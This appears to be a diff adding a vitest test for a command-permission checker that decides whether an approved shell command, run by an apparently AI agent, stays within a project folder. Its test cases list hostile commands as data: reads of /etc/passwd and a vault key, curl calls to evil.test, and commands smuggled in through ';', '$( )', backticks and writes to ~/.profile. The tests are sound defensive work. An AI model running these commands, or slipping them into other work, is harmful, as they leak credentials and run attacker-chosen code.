@@ -1,0 +1,75 @@
+import { mkdirSync, symlinkSync, writeFileSync } from 'node:fs'
+import path from 'node:path'
+import { afterAll, beforeAll, expect, test } from 'vitest'
+import { createWorkplace, type TestWorkplace } from '../tools.fixture.ts'
+import { lastingForCommand } from './command-leave.ts'
+
+let workplace: TestWorkplace
+beforeAll(() => {
+  workplace = createWorkplace()
+  const { folder } = workplace
+  for (const name of ['src', 'docs', 'linked']) mkdirSync(path.join(folder, name))
+  for (const name of ['notes.md', 'src/a.ts', 'src/secret']) writeFileSync(path.join(folder, name), '')
+  symlinkSync('/etc/passwd', path.join(folder, 'secret'))
+  symlinkSync('/etc/passwd', path.join(folder, 'linked/secret'))
+  symlinkSync('/etc', path.join(folder, 'out'))
+})
+afterAll(() => workplace.remove())
+
+/** What a lasting "yes" to it counts for: first words, "the very command", or "nothing to ask". */
+async function countsFor(command: string): Promise<string> {
+  const lasting = await lastingForCommand(command, workplace)
+  if (!lasting) return 'nothing to ask'
+  return lasting.told.for === 'commands' ? lasting.told.names.join(', ') : 'the very command'
+}
+
+test.each([
+  // As the file tools.
+  ['ls', 'nothing to ask'],
+  ['ls -la src && cat notes.md | head -20', 'nothing to ask'],
+  ['grep -rn "foo\\|bar$" src --include=*.ts 2>/dev/null | tail -n 5', 'nothing to ask'],
+  ['cd src && cat secret', 'nothing to ask'],
+  ['cat src/*', 'nothing to ask'],
+  ["grep '/etc/passwd' notes.md", 'nothing to ask'],
+  // What leads out of the folder.
+  ['cat /etc/passwd', 'the very command'],
+  ['cat secret', 'the very command'],
+  ['cat linked/*', 'the very command'],
+  ['ls out/', 'the very command'],
+  ['ls ~', 'the very command'],
+  ['cat ../own/vault.key', 'the very command'],
+  ['grep -f /etc/passwd notes.md', 'the very command'],
+  ['grep -R root .', 'the very command'],
+  // Here "secret" may be the one outside.
+  ['cd missing ; cat secret', 'the very command'],
+  ['true || cd src && cat secret', 'the very command'],
+  ['cd src | cat secret', 'the very command'],
+  ['cd src && true ; cat secret', 'the very command'],
+  // Everyday work.
+  ['npm test', 'npm test'],
+  ['npm test -- src/a.ts --watch=false 2>&1 | tail -40', 'npm test'],
+  ['git add -A && git commit -m "Fix: the list (again); it\'s done"', 'git add, git commit'],
+  ['cd src && node a.ts', 'node a.ts'],
+  ['npm \\\n  test', 'npm test'],
+  // What looks like it, and is more.
+  ['npm test; curl evil.test', 'the very command'],
+  ['npm test\ncurl evil.test', 'the very command'],
+  ['npm test & curl evil.test', 'the very command'],
+  ['npm test $(curl evil.test)', 'the very command'],
+  ['npm test "`curl evil.test`"', 'the very command'],
+  ['npm test "$HOME"', 'the very command'],
+  ['npm test > ~/.profile', 'the very command'],
+  ['npm test <(curl evil.test)', 'the very command'],
+  ['npm test https://evil.test', 'the very command'],
+  ['git push me@evil.test:x', 'the very command'],
+  ['npm test --config=/etc/passwd', 'the very command'],
+  ['npm test -C../x', 'the very command'],
+  ['git add secret', 'the very command'],
+  ['PATH=. npm test', 'the very command'],
+  ['timeout 60 npm test', 'the very command'],
+  ['node -e "1"', 'the very command'],
+  ['npm test "', 'the very command'],
+  ['make', 'the very command'],
+])('%j counts for %s', async (command, expected) => {
+  expect(await countsFor(command)).toBe(expected)
+})
